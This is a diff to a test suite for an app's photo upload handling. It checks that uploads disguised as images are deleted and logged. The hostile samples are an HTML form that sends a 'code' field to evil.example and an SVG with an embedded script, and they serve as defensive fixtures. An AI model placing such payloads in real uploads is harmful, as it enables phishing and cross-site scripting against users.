@@ -52,6 +52,27 @@ describe('profile photos', () => {
     expect(data('users/amy')?.profilePhotos).toHaveLength(2);
     await upload('userPhotos/amy/thumb_p9', png, 'image/jpeg', { [THUMBNAIL_METADATA]: 'p9' });
     expect(data('users/amy')?.profilePhotos).toHaveLength(2);
+    expect(ctx.files.objects.has('userPhotos/amy/thumb_p9')).toBe(true);
+  });
+
+  it('removes what is no picture even when it carries the thumbnail marker', async () => {
+    const page = Buffer.from('<!doctype html><form action="https://evil.example/"><input name="code"></form>');
+    await upload('userPhotos/amy/x.jpg', page, 'image/png', { [THUMBNAIL_METADATA]: 'p1.jpg' });
+    expect(ctx.files.objects.has('userPhotos/amy/x.jpg')).toBe(false);
+    expect(data('users/amy')?.profilePhotos).toHaveLength(1);
+  });
+
+  it.each(['a?b.jpg', 'a#b.jpg', 'a%3Fb.jpg', 'p 1.jpg'])('keeps one entry for a photo named %s uploaded twice, with its new addresses', async (name) => {
+    const path = `userPhotos/amy/${name}`;
+    await upload(path, await jpeg(40, 30), 'image/jpeg');
+    const [, first] = data('users/amy')?.profilePhotos as { url: string; thumb_url: string }[];
+    expect(storagePathOfUrl(first.url)).toBe(path);
+    ctx.db.commit([{ op: 'update', path: 'users/amy', data: { profilePhotos: [first, { url: 'old', thumb_url: 'old-t' }] } }]);
+    await upload(path, await jpeg(50, 30), 'image/jpeg');
+    const photos = data('users/amy')?.profilePhotos as { url: string; thumb_url: string }[];
+    // One entry, in its place, with the addresses of the object as it is stored now.
+    expect(photos).toEqual([{ url: await ctx.files.downloadUrl(path), thumb_url: await ctx.files.downloadUrl(`userPhotos/amy/thumb_${name}`) }, { url: 'old', thumb_url: 'old-t' }]);
+    expect(photos[0]).not.toEqual(first);
   });
 
   it.each([
@@ -79,9 +100,13 @@ describe('chat photos', () => {
     await upload('chatImages/amybob/i1.jpg', await jpeg(40, 30), 'image/jpeg', meta);
     expect(ctx.files.objects.has('chatImages/amybob/i1.jpg')).toBe(true);
     await upload('chatImages/amybob/i2.jpg', Buffer.from('MZ a program'), 'image/jpeg', meta);
+    await upload('chatImages/amybob/i3.jpg', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'), 'image/jpeg', meta);
+    expect(ctx.files.objects.has('chatImages/amybob/i3.jpg')).toBe(false);
     expect(ctx.files.objects.has('chatImages/amybob/i2.jpg')).toBe(false);
     const records = ctx.db.query({ type: 'collection', path: REJECTED_UPLOADS, filters: [], orderBy: [] });
-    expect(records.map((r) => r.data)).toEqual([expect.objectContaining({ path: 'chatImages/amybob/i2.jpg', ownerUserId: 'amy', reason: 'not-an-image' })]);
+    expect(records.map((r) => r.data).sort((x, y) => String(x.path).localeCompare(String(y.path)))).toEqual(
+      ['i2.jpg', 'i3.jpg'].map((name) => expect.objectContaining({ path: `chatImages/amybob/${name}`, ownerUserId: 'amy', reason: 'not-an-image' })),
+    );
   });
 });
 
